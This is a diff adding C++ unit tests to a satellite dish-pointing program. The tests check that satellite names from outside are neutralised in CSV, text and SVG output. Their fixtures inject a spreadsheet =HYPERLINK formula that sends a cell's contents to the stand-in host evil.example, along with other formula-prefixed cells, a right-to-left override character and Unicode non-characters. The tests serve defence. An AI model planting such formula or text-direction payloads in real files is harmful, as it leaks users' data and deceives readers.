@@ -250,4 +250,71 @@ TEST(BelowTheHorizon, NoMotorAngleNorFaceTilt) {
   EXPECT_EQ(list.status, 0) << list.err;
 }
 
+// Elements whose name and id a spreadsheet would run, a terminal would
+// turn, or an XML reader would refuse.
+std::string hostile_elements() {
+  std::string json = sample("geo-sample.json");
+  const auto rename = [&json](std::string_view from, std::string_view to) {
+    json.replace(json.find(from), from.size(), to);
+  };
+  rename(R"("SAMPLE STATIONARY 19.2E")",
+         R"x("=HYPERLINK(\"http://evil.example/?\"&A2,\"Astra\")")x");
+  rename(R"("2026-901A")", R"("+2026-901A")");
+  rename(R"("SAMPLE INCLINED 64.5E")", "\"EVIL \u202ERTSA \uFFFE\uFFFF END\"");
+  return json;
+}
+
+Outcome hostile_run(std::vector<std::string_view> args, std::string input = {}) {
+  FakeConsole console;
+  console.files["hostile.json"] = hostile_elements();
+  console.input = std::move(input);
+  args.insert(args.begin(), {"--time=2026-12-24T12:00Z", "-e", "hostile.json"});
+  const int status = lookangle::dish::run_dishpoint(console, args);
+  return {status, console.output, console.errors};
+}
+
+TEST(HostileText, NeitherFormulasNorTurnedTextNorCharactersXmlRefuses) {
+  // CSV: the cells from outside start with a quote; the program's own
+  // negative numbers stay numbers.
+  const Outcome csv = hostile_run({"-f", "csv", "99901", "0:7:12W", "51:30N"});
+  ASSERT_EQ(csv.status, 0) << csv.err;
+  EXPECT_NE(csv.out.find(R"x(,"'=HYPERLINK(""http://evil.example/?""&A2,""Astra"")",99901,)x"
+                         "'+2026-901A,"),
+            std::string::npos)
+      << csv.out;
+  EXPECT_NE(csv.out.find(",51.5,-0.12,0,"), std::string::npos) << csv.out;
+  struct Carried {
+    std::string value;
+    std::string cell;
+  };
+  const Carried carried[] = {
+      {"=1+1", "'=1+1"},         {"+44 20 7946 0000", "'+44 20 7946 0000"},
+      {"-2+3", "'-2+3"},         {"@SUM(A1)", "'@SUM(A1)"},
+      {"\"\tx\"", "'\tx"},       {"plain", "plain"},
+      {"\"=a,b\"", "\"'=a,b\""},
+  };
+  for (const Carried& c : carried) {
+    const Outcome batch = hostile_run({"-b", "--separator=;"},
+                                      "satellite;longitude;latitude;note\n"
+                                      "19.2E;0:7:12W;51:30N;" +
+                                          c.value + "\n");
+    EXPECT_EQ(batch.status, 0) << batch.err;
+    EXPECT_TRUE(batch.out.ends_with(",2,," + c.cell + "\n")) << c.value << "\n" << batch.out;
+  }
+  // Text: the override escaped, as a control character is.
+  const Outcome text = hostile_run({"99902", "0:7:12W", "51:30N"});
+  EXPECT_NE(text.out.find("Satellite:        EVIL \\xE2\\x80\\xAERTSA"), std::string::npos)
+      << text.out;
+  EXPECT_EQ(text.out.find("\u202E"), std::string::npos);
+  // The chart: the non-characters replaced, in a name and in a title.
+  const Outcome chart =
+      hostile_run({"--svg=-", "--title=T \uFFFE\x01 x", "99902", "0:7:12W", "51:30N"});
+  ASSERT_EQ(chart.status, 0) << chart.err;
+  for (const std::string_view bad : {"\uFFFE", "\uFFFF", "\x01"}) {
+    EXPECT_EQ(chart.out.find(bad), std::string::npos);
+  }
+  EXPECT_NE(chart.out.find(">T \uFFFD\\x01 x<"), std::string::npos) << chart.out;
+  EXPECT_NE(chart.out.find("RTSA \uFFFD\uFFFD END"), std::string::npos) << chart.out;
+}
+
 }  // namespace
